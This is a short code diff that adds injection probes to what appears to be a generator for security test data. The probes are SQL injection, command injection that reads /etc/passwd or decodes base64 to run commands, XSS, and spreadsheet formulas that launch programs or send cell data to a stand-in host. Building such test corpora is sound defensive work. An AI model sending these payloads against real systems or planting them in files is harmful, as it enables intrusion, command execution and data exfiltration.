@@ -1514,6 +1514,21 @@ for i, p in enumerate(cmd_probes):
 for i, p in enumerate(ldap_probes):
     three_ways("ldap", probe_ctx[i % len(probe_ctx)], p)
 
+# Payloads written with "+" for their spaces, which a client that encodes the
+# whole payload sends as "%2B"; quoting probes in a REST path's last segment;
+# arithmetic expansion and quote-split paths; spreadsheet formulas.
+plus_probes = [("sqli", "1'+or+'1'='1"), ("sqli", "1+union+all+select+null,null--"),
+               ("cmdi", "x||ping+-c+10+127.0.0.1||"), ("cmdi", "a+;+id"), ("xss", "<svg+onload=alert(1)>")]
+for i, (cat, p) in enumerate(plus_probes):
+    three_ways(cat, probe_ctx[i % len(probe_ctx)], p)
+for i, p in enumerate(["1'", "')", "1\"", "7)", "12 --", "''"]):
+    three_ways("sqli", ["/api/items/", "/product/", "/user/"][i % 3], p)
+for i, p in enumerate(["$((6*7))", ";cat /e\"t\"c/pa\"s\"swd", "| tee /tmp/x", ";exit", "echo aWQ= | base64 -d"]):
+    three_ways("cmdi", probe_ctx[i % len(probe_ctx)], p)
+for i, p in enumerate(["=cmd|' /C calc'!A0", "+HYPERLINK(\"http://203.0.113.9/x\",\"a\")", "@SUM(1+1)*cmd|' /C notepad'!A1",
+                       "=IMPORTXML(CONCAT(\"http://203.0.113.9/?\",A1),\"//a\")"]):
+    three_ways("formula", probe_ctx[i % len(probe_ctx)], p)
+
 # dedupe, keep order
 seen = set()
 lines = []
